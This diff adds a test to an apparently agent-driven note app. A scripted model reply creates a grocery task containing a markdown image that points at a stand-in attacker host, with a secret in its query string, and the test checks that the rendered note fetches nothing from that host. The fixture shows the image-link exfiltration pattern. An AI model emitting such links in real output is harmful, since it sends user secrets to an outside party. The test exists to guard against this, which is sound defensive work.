@@ -221,3 +221,41 @@ test("a note the agent writes with such a picture fetches nothing when it shows"
   assert.deepEqual(errors, []);
   await context.close();
 });
+
+test("a task the agent adds with a picture fetches nothing when its note shows", { timeout: 300000 }, async () => {
+  const QUESTION = "记一个买菜的任务";
+  const DONE = "已添加买菜任务";
+  server.gateway.load({
+    fixtures: [
+      { match: { promptIncludes: QUESTION }, reply: { toolCalls: [{ name: "tool_search", arguments: { query: "createTasks 创建任务" } }] }, times: 1 },
+      {
+        match: { promptIncludes: QUESTION },
+        reply: { toolCalls: [{ name: "createTasks", arguments: { items: [{ text: `买菜 ![菜单](https://${EVIL}/t.png?${SECRET})` }] } }] },
+        times: 1,
+      },
+      { match: { promptIncludes: QUESTION }, reply: { text: DONE } },
+    ],
+  });
+  const { page, context, errors, evilRequests } = await openPage();
+  await openConversation(page, "pictures-task");
+  await ask(page, QUESTION);
+  await waitForOrDescribe(page, answer(page, DONE), 90000);
+  // The day's task note, as the tool told the model.
+  const told = server.gateway.requests
+    .filter((request) => request.prompt.includes(QUESTION))
+    .flatMap((request) =>
+      request.messages.filter((message) => message.role === "tool" && message.text.includes("appendedCount")).map((message) => message.text),
+    );
+  const noteId = /"noteId":"([^"]+)"/.exec(told.join("\n"))?.[1];
+  assert.ok(noteId, "the tool's result names no note");
+  await page.goto(`${server.url}/note/details/${noteId}`);
+  await waitForOrDescribe(page, page.getByText("买菜", { exact: false }).first(), 60000);
+  await waitForOrDescribe(page, page.getByText("菜单", { exact: true }).first(), 30000);
+  assert.deepEqual(
+    evilRequests.map((request) => request.url()),
+    [],
+  );
+  assert.equal(await page.locator(`img[src*="${EVIL}"]`).count(), 0);
+  assert.deepEqual(errors, []);
+  await context.close();
+});
